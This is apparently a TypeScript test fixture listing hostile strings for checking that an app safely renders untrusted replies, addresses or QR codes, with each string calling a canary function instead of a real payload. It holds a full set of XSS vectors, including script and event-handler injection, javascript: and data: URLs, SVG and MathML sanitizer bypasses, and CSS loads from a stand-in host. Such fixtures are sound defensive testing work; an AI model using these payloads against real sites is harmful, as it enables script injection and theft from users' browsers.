// Texts an attacker could get into a reply, an address or a QR code: markup that runs code when it is
// drawn as HTML, addresses that run code or load from elsewhere, and texts that break a layout. Where a
// text would run code it calls the canary with its own id (or opens a dialog), so a check sees it ran.

/** Stands for the call a vector makes when it runs: replaced by `__canary('<id>')`. */
const RUN = '§RUN§'

/** A host that is never this machine: a load from it is a leak. */
const FAR = '//evil.invalid'

const base64 = (text: string) => Buffer.from(text).toString('base64')
const entities = (text: string) => [...text].map((char) => `&#${char.codePointAt(0)};`).join('')

/** A vector: a text, or one made from the call it runs when that call must be encoded. */
type Vector = string | ((run: string) => string)

const table: readonly Vector[] = [
  // script elements, whole and broken
  `<script>${RUN}</script>`,
  `<SCRIPT SRC=${FAR}/x.js></SCRIPT>`,
  `<scr<script>ipt>${RUN}</scr</script>ipt>`,
  `<<script>${RUN}//<</script>`,
  `</textarea></title></style><script>${RUN}</script>`,
  `--><script>${RUN}</script><!--`,
  `"><script>${RUN}</script>`,
  // event attributes
  `<img src=x onerror="${RUN}">`,
  `"><img src=x onerror=${RUN}>`,
  (run) => `<img src=x onerror="${entities(run)}">`,
  `<img src="x:alert(1)" onerror="eval(src)">`,
  `<img src=x onerror=${RUN}//`,
  `<body onload=${RUN}>`,
  `<details open ontoggle=${RUN}>x</details>`,
  `<input autofocus onfocus=${RUN}>`,
  `<video><source onerror=${RUN}></video>`,
  `<div onpointerover=${RUN} style="position:fixed;inset:0">x</div>`,
  `" onmouseover="${RUN}" x="`,
  `' autofocus onfocus='${RUN}' x='`,
  // addresses that run code or leave the machine
  `javascript:${RUN}`,
  ` JaVaScRiPt:${RUN}`,
  `java\tscript:${RUN}`,
  `data:text/html,<script>${RUN}</script>`,
  (run) => `data:text/html;base64,${base64(`<script>${run}</script>`)}`,
  `data:image/svg+xml,<svg xmlns="http://www.w3.org/2000/svg" onload="${RUN}"/>`,
  `<a href="javascript:${RUN}">查看详情</a>`,
  `<a href="data:text/html,<script>${RUN}</script>">查看详情</a>`,
  `<iframe src="javascript:${RUN}"></iframe>`,
  `<iframe srcdoc="<script>parent.${RUN}</script>"></iframe>`,
  `<object data="javascript:${RUN}"></object>`,
  `<form action="javascript:${RUN}"><button>提交</button></form>`,
  `<meta http-equiv="refresh" content="0;url=javascript:${RUN}">`,
  `<base href="${FAR}/">`,
  `<link rel="stylesheet" href="${FAR}/x.css">`,
  // SVG and MathML
  `<svg onload=${RUN}>`,
  `<svg><script>${RUN}</script></svg>`,
  `<svg><a xlink:href="javascript:${RUN}"><text x=20 y=20>XSS</text></a></svg>`,
  `<svg><foreignObject><img src=x onerror=${RUN}></foreignObject></svg>`,
  `<math><mtext><table><mglyph><style><img src=x onerror=${RUN}>`,
  `<noscript><p title="</noscript><img src=x onerror=${RUN}>">`,
  // CSS and escapes
  `<div style="background:url(javascript:${RUN})">x</div>`,
  `<div style="background-image:url(${FAR}/a.png)">x</div>`,
  `<div style="\\62 ackground:\\75rl(${FAR}/b.png)">x</div>`,
  `<style>@import '${FAR}/c.css';*{background:url(${FAR}/d.png)}</style>`,
  `<div style="width:expression(${RUN})">x</div>`,
  `x);background:url(${FAR}/e.png`,
  `\\3cscript\\3e${RUN}\\3c/script\\3e`,
  `&lt;script&gt;${RUN}&lt;/script&gt;`,
  `%3Cscript%3E${RUN}%3C%2Fscript%3E`,
  // templates and code contexts
  `{{constructor.constructor('${RUN}')()}}`,
  `\${${RUN}}`,
  `';${RUN};//`,
  `__proto__`,
  `\u0000<script>${RUN}</script>`,
  // long and right-to-left texts
  'W'.repeat(3000),
  `www.example.invalid/${'a1b2c3'.repeat(300)}?q=${'x'.repeat(400)}`,
  `超长文本${'测'.repeat(2000)}`,
  '👨‍👩‍👧‍👦'.repeat(400),
  `\u202Egnol tfel-ot-thgir ${'\u202E'.repeat(50)}${'M'.repeat(800)}`,
  `مرحبا بالعالم ${'شكرا'.repeat(600)}`,
  [...'Zalgo'.repeat(200)].map((letter) => letter + '\u0336\u0301\u0317\u0353\u035c\u0362').join(''),
  `line\u2028break\u2029${'\u200B'.repeat(500)}${'-'.repeat(1500)}`,
]

export interface HostileText {
  /** Short name used in test output and by the canary. */
  readonly id: string
  readonly text: string
}

export const hostileTexts: readonly HostileText[] = table.map((vector, index) => {
  const id = `v${index + 1}`
  const call = `__canary('${id}')`
  return { id, text: typeof vector === 'string' ? vector.replaceAll(RUN, call) : vector(call) }
})
